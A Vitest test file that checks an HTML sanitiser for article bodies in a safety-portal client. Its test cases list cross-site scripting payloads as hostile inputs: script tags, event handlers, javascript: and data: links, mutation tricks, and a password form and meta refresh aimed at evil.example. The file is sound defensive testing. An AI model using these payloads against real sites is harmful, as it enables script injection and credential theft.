// @vitest-environment jsdom
// The sanitiser is proven on the DOM it was made for; happy-dom parses some markup otherwise.
import { describe, expect, it } from 'vitest'
import { sanitizeArticle, withoutHandlers } from './articleHtml'

/**
 * Put in front of addresses that start with a single slash, so '/x' becomes this address followed
 * by '/x'.
 */
const BASE = 'https://portal.test-steel.cn'

/** The body as a document, to ask what is left in it. */
function parsed(html: string): HTMLElement {
  // The cleaned text is parsed a second time, as happens when the client places it with innerHTML.
  // Markup that only turns active on a second parse is therefore caught too. The holder is never
  // attached to the page.
  const holder = document.createElement('div')
  holder.innerHTML = sanitizeArticle(html, BASE)
  return holder
}

const HANDLER = /^on/i

/**
 * Collects every finding instead of stopping at the first, so a failing case prints which tags and
 * attributes got through. An empty list is the pass condition.
 */
function activeParts(root: HTMLElement): string[] {
  const found: string[] = []
  for (const element of root.querySelectorAll('*')) {
    const tag = element.tagName.toLowerCase()
    if (
      [
        'script',
        'iframe',
        'object',
        'embed',
        'style',
        'form',
        'base',
        'meta',
        'link',
        'svg',
        'math',
      ].includes(tag)
    ) {
      found.push('<' + tag + '>')
    }
    for (const attribute of element.attributes) {
      if (HANDLER.test(attribute.name)) found.push(tag + '@' + attribute.name)
      // Looks at the values of all attributes, not just href and src, since other attributes can
      // hold addresses as well. The alt text is left out because it is shown as words and never
      // followed.
      if (/^\s*(javascript|vbscript|data):/i.test(attribute.value) && attribute.name !== 'alt') {
        found.push(tag + '@' + attribute.name + '=' + attribute.value)
      }
      // These would let a body take on the client's own look, be found by its selectors or
      // redirect a form, so their mere presence counts whatever the value.
      if (['style', 'class', 'id', 'name', 'formaction'].includes(attribute.name)) {
        found.push(tag + '@' + attribute.name)
      }
    }
  }
  return found
}

describe('article bodies: what a hostile body keeps', () => {
  // The cases only ask what is left active. That ordinary content survives is checked by the next
  // group, so a change to the sanitiser's options needs both.
  it.each([
    ['a script', '<p>安全</p><script>alert(1)</script>'],
    ['a script hidden in case and entities', '<ScRiPt>alert(1)</sCrIpT><p>x</p>'],
    ['an event handler on a picture', '<img src="/x.png" onerror="alert(1)">'],
    ['an event handler on text', '<p onclick="alert(1)" onmouseover="alert(2)">点我</p>'],
    ['a javascript: link', '<a href="javascript:alert(1)">链接</a>'],
    [
      'a javascript: link with spaces and entities',
      '<a href=" jav&#x09;ascript:alert(1)">链接</a>',
    ],
    ['a vbscript: link', '<a href="vbscript:msgbox(1)">链接</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">链接</a>'],
    ['a frame', '<iframe src="https://evil.example/"></iframe>'],
    ['an object and an embed', '<object data="x.swf"></object><embed src="x.swf">'],
    ['an svg with a script', '<svg><script>alert(1)</script><circle r="5"/></svg>'],
    ['an svg picture with a handler', '<svg onload="alert(1)"><rect/></svg>'],
    ['math with a link', '<math><mtext><a href="javascript:alert(1)">x</a></mtext></math>'],
    ['a style element that could cover the client', '<style>body{display:none}</style><p>x</p>'],
    [
      'inline styles, classes and ids',
      '<p style="position:fixed;inset:0" class="van-overlay" id="app">x</p>',
    ],
    [
      'a form that posts elsewhere',
      '<form action="https://evil.example/"><input name="password"><button>提交</button></form>',
    ],
    ['a button with formaction', '<button formaction="javascript:alert(1)">x</button>'],
    ['a base address', '<base href="https://evil.example/"><a href="/x">x</a>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
    ['a nested comment trick', '<!--<img src="--><img src=x onerror=alert(1)//">'],
    [
      'markup that mutates when parsed again',
      '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
    ],
    ['a picture whose address is javascript:', '<img src="javascript:alert(1)">'],
    [
      'a details toggle handler',
      '<details open ontoggle="alert(1)"><summary>x</summary></details>',
    ],
  ])('%s leaves nothing active', (_case, html) => {
    expect(activeParts(parsed(html))).toEqual([])
  })
})

describe('article bodies: what a safety article keeps', () => {
  it('keeps pictures, tables, headings and lists as they were written', () => {
    const root = parsed(
      '<h2>一、事故经过</h2><p>2026年11月，某钢厂<strong>煤气</strong>泄漏。</p>' +
        `<img src="${BASE}/ydportal/userfiles/a.svg" alt="现场">` +
        '<table><thead><tr><th>项目</th><th>要求</th></tr></thead>' +
        '<tbody><tr><td colspan="2">佩戴便携式CO报警仪</td></tr></tbody></table>' +
        '<ol><li>停炉</li><li>通风</li></ol>',
    )
    // The address is already absolute and must come back unchanged; the hook that completes
    // addresses acts on links only.
    expect(root.querySelector('img')?.getAttribute('src')).toBe(BASE + '/ydportal/userfiles/a.svg')
    expect(root.querySelector('img')?.getAttribute('alt')).toBe('现场')
    expect(root.querySelectorAll('th')).toHaveLength(2)
    expect(root.querySelector('td')?.getAttribute('colspan')).toBe('2')
    expect(root.querySelector('h2')?.textContent).toBe('一、事故经过')
    expect(root.querySelectorAll('li')).toHaveLength(2)
    expect(root.querySelector('strong')?.textContent).toBe('煤气')
  })

  // The link arrives with target _self. That attribute is forbidden and dropped, and the hook then
  // sets _blank, so the expected value shows that the hook runs after the attributes are filtered.
  it.each([
    ['another site', 'https://www.mem.gov.cn/gk/', 'https://www.mem.gov.cn/gk/'],
    ['a page of the portal', '/ydportal/app/notice/12', BASE + '/ydportal/app/notice/12'],
  ])('a link to %s opens outside the client', (_case, href, opened) => {
    const link = parsed(`<a href="${href}" target="_self">查看原文</a>`).querySelector('a')
    expect(link?.getAttribute('href')).toBe(opened)
    expect(link?.getAttribute('target')).toBe('_blank')
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer')
  })

  // The hook removes '#top' and returns before it sets a target, so both elements end without an
  // href. They stay in the document as anchors, which keeps their words in the text.
  it('a link to a place in the client or nowhere is plain text', () => {
    const root = parsed('<a href="#top">回到顶部</a><a>无地址</a>')
    expect([...root.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([null, null])
    expect(root.textContent).toBe('回到顶部无地址')
  })
})

describe('article bodies: handlers never reach a parser', () => {
  /** The handler attributes a parser would meet in the body. */
  function handlersParsed(html: string): string[] {
    const template = document.createElement('template')
    template.innerHTML = withoutHandlers(html)
    return [...template.content.querySelectorAll('*')].flatMap((element) =>
      [...element.attributes].filter((a) => HANDLER.test(a.name)).map((a) => a.name),
    )
  }

  it.each([
    ['double quotes', '<p onclick="x()">正文</p>'],
    ['single quotes and capitals', "<img src='a.svg' ONERROR='x()'>"],
    ['no quotes', '<img src=a.svg onerror=x()>'],
    ['after a slash', '<img/onerror=x() src=a.svg>'],
    ['right after a quoted value', '<img src="a.svg"onload="x()">'],
    ['several on one tag', '<body onload=a() onpageshow=b() onfocus="c()">'],
    ['spaces around the sign', '<div onmouseover = "x()">区域</div>'],
    ['after a value holding ">"', '<p title="a>b" onclick=x()>正文</p>'],
  ])('%s', (_case, html) => {
    expect(handlersParsed(html)).toEqual([])
  })

  it('leaves text and other attributes as they were', () => {
    const html = '<p title="once=1">点击 onclick=这里 不是属性</p><a href="/ydportal/on=1">链接</a>'
    expect(withoutHandlers(html)).toBe(html)
  })
})
